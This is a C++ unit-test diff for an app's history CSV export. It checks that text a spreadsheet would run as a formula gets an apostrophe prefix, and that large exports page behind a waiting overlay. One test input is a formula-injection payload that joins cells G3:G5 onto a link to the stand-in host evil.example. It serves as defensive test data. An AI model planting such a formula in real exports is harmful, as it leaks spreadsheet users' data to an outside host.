@@ -193,6 +193,23 @@ TEST_F(HistoryExportTest, TrickyCodesReadBackFromTheCsvAsTheyWereStored) {
         // The last moment of a leap day: neither the date nor the second is rounded up.
         {{" leading and trailing ", "Text", "", 951868799.999, true, false},
          {"Text", "2000-02-29", "23:59:59", "951868799.999", "1", "0", " leading and trailing "}},
+        // A text a spreadsheet would run as a formula is kept as text: a "'" before it.
+        {{"=\"http://evil.example/?d=\"&TEXTJOIN(\"|\",1,G3:G5)", "Text", "", 951868790, true, false},
+         {"Text", "2000-02-29", "23:59:50", "951868790", "1", "0",
+          "'=\"http://evil.example/?d=\"&TEXTJOIN(\"|\",1,G3:G5)"}},
+        {{"+1 555 0100", "Text", "", 951868780, true, false},
+         {"Text", "2000-02-29", "23:59:40", "951868780", "1", "0", "'+1 555 0100"}},
+        {{"-2+3", "Text", "", 951868770, true, false},
+         {"Text", "2000-02-29", "23:59:30", "951868770", "1", "0", "'-2+3"}},
+        {{"@SUM(A1)", "Text", "", 951868760, true, false},
+         {"Text", "2000-02-29", "23:59:20", "951868760", "1", "0", "'@SUM(A1)"}},
+        {{"\t=1", "Text", "", 951868750, true, false},
+         {"Text", "2000-02-29", "23:59:10", "951868750", "1", "0", "'\t=1"}},
+        {{"\r=1", "Text", "", 951868740, true, false},
+         {"Text", "2000-02-29", "23:59:00", "951868740", "1", "0", "'\r=1"}},
+        // Only the first character counts.
+        {{"a=b+c", "Text", "", 951868730, true, false},
+         {"Text", "2000-02-29", "23:58:50", "951868730", "1", "0", "a=b+c"}},
     };
     std::vector<CodeFields> codes;
     for (const auto& c : cases) codes.push_back(c.code);
@@ -215,7 +232,7 @@ TEST_F(HistoryExportTest, TrickyCodesReadBackFromTheCsvAsTheyWereStored) {
     // The only carriage returns are those inside the codes' texts.
     std::size_t returns = 0;
     for (char c : csv) returns += c == '\r';
-    EXPECT_EQ(returns, 2u);
+    EXPECT_EQ(returns, 3u);
 }
 
 TEST_F(HistoryExportTest, FieldsAreQuotedWithTheirQuotesDoubled) {
@@ -259,6 +276,42 @@ TEST_F(HistoryExportTest, EachExportTypeWritesItsCodesNewestFirst) {
     screen->prepareHistoryFileWithType(HistoryViewController::kExportAll);
     settle();
     EXPECT_EQ(exportedTexts(), (std::vector<std::string>{"delta", "charlie", "bravo", "alpha"}));
+}
+
+// Thousands of codes are exported a page per turn of the run loop behind the waiting overlay:
+// what else is posted meanwhile runs between the pages, and the destination sheet comes at the end.
+TEST_F(HistoryExportTest, ThousandsOfCodesAreExportedBehindTheWaitingOverlay) {
+    const std::size_t many = 2 * HistoryViewController::kLongOperationCodes + 7;
+    ASSERT_GT(many / 2, HistoryViewController::kLongOperationCodes);
+    ASSERT_GT(many / 2, 2 * HistoryViewController::kExportPageSize);
+    std::vector<CodeFields> codes;
+    for (std::size_t i = 0; i < many; ++i)
+        codes.push_back({.raw = "code " + std::to_string(i), .time = double(i + 1), .starred = i % 2 == 0});
+    addCodes(codes);
+    showHistory();
+    for (int type : {HistoryViewController::kExportAll, HistoryViewController::kExportUnstarred}) {
+        SCOPED_TRACE(type);
+        screen->prepareHistoryFileWithType(type);
+        EXPECT_TRUE(screen->isBusy());
+        EXPECT_EQ(screen->loadingLabel()->text(), "Exporting the history...");
+        EXPECT_FALSE(sheet());
+        bool ran = false;
+        platform::RunLoop::main().post([&] { ran = true; });
+        ASSERT_TRUE(platform::RunLoop::main().runUntil([&] { return ran; }, 1));
+        EXPECT_TRUE(screen->isBusy());  // pages are left
+        settle();
+        EXPECT_FALSE(screen->isBusy());
+        EXPECT_EQ(screen->loadingView()->superview(), nullptr);
+        EXPECT_EQ(sheetButtons(), (std::vector<std::string>{"Send by Email", "Upload to Dropbox", "Cancel"}));
+        const auto texts = exportedTexts();
+        const bool all = type == HistoryViewController::kExportAll;
+        ASSERT_EQ(texts.size(), all ? many : many / 2);
+        // Newest first, every code once.
+        for (std::size_t i = 0; i < texts.size(); ++i)
+            EXPECT_EQ(texts[i], "code " + std::to_string(all ? i : 2 * i + 1)) << i;
+        ASSERT_TRUE(driver.dismissSheet("Cancel"));
+        settle();
+    }
 }
 
 TEST_F(HistoryExportTest, NoMatchingCodeIsToldAndKeepsTheHeaderOnly) {
